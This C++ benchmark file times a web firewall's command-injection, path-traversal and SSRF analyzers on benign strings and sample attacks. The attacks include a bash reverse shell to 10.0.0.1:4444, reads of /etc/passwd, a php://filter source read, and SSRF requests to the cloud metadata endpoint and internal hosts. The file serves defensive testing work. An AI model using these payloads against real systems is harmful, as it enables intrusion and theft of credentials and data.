// The OS-command, path-traversal and SSRF analyzers on short benign parameters and attacks.
#include <benchmark/benchmark.h>

#include <string>

#include "analyzers/cmd/cmd_analyzer.h"
#include "analyzers/lfi/lfi_analyzer.h"
#include "analyzers/ssrf/ssrf_analyzer.h"

namespace {

using namespace quarn::analyzers;

const std::string kBenign[] = {"john.smith@example.com", "blue running shoes", "page=2&sort=asc", "2026-12-17"};
// benign texts that pass each analyzer's gate and get the full analysis
const std::string kBenignGated[] = {"Tea & biscuits (at four)", "see https://example.com/docs/index.html",
                                    "../images/logo.png"};

void BM_CMD(benchmark::State& state, std::string payload) {
  for (auto _ : state) benchmark::DoNotOptimize(AnalyzeCMDSemantic(payload, "GET", "/", "", nullptr));
  state.SetItemsProcessed(state.iterations());
}

void BM_LFI(benchmark::State& state, std::string payload) {
  for (auto _ : state) benchmark::DoNotOptimize(AnalyzeLFISemantic(payload, "GET", "/", "", nullptr));
  state.SetItemsProcessed(state.iterations());
}

void BM_SSRF(benchmark::State& state, std::string payload) {
  for (auto _ : state) benchmark::DoNotOptimize(AnalyzeSSRFSemantic(payload, "GET", "/", "", nullptr, nullptr));
  state.SetItemsProcessed(state.iterations());
}

BENCHMARK_CAPTURE(BM_CMD, benign_short, kBenign[0]);
BENCHMARK_CAPTURE(BM_CMD, benign_gated, kBenignGated[0]);
BENCHMARK_CAPTURE(BM_CMD, chained_cat, std::string("hello;cat /etc/passwd"));
BENCHMARK_CAPTURE(BM_CMD, subst, std::string("$(whoami)"));
BENCHMARK_CAPTURE(BM_CMD, reverse_shell, std::string("x; bash -i >& /dev/tcp/10.0.0.1/4444 0>&1"));
BENCHMARK_CAPTURE(BM_CMD, unparseable, std::string(";cat /etc/passwd%00"));

BENCHMARK_CAPTURE(BM_LFI, benign_short, kBenign[2]);
BENCHMARK_CAPTURE(BM_LFI, benign_gated, kBenignGated[2]);
BENCHMARK_CAPTURE(BM_LFI, traversal, std::string("../../../../etc/passwd"));
BENCHMARK_CAPTURE(BM_LFI, encoded_param, std::string("/index.php?page=..%2f..%2fetc%2fpasswd"));
BENCHMARK_CAPTURE(BM_LFI, php_filter, std::string("php://filter/convert.base64-encode/resource=index.php"));

BENCHMARK_CAPTURE(BM_SSRF, benign_short, kBenign[1]);
BENCHMARK_CAPTURE(BM_SSRF, benign_gated, kBenignGated[1]);
BENCHMARK_CAPTURE(BM_SSRF, metadata, std::string("http://169.254.169.254/latest/meta-data/"));
BENCHMARK_CAPTURE(BM_SSRF, alt_ip_param, std::string("url=http://0x7f000001:6379/&next=http%3A%2F%2F10.0.0.1%2F"));
BENCHMARK_CAPTURE(BM_SSRF, internal_name, std::string("http://db.internal/admin"));

}  // namespace
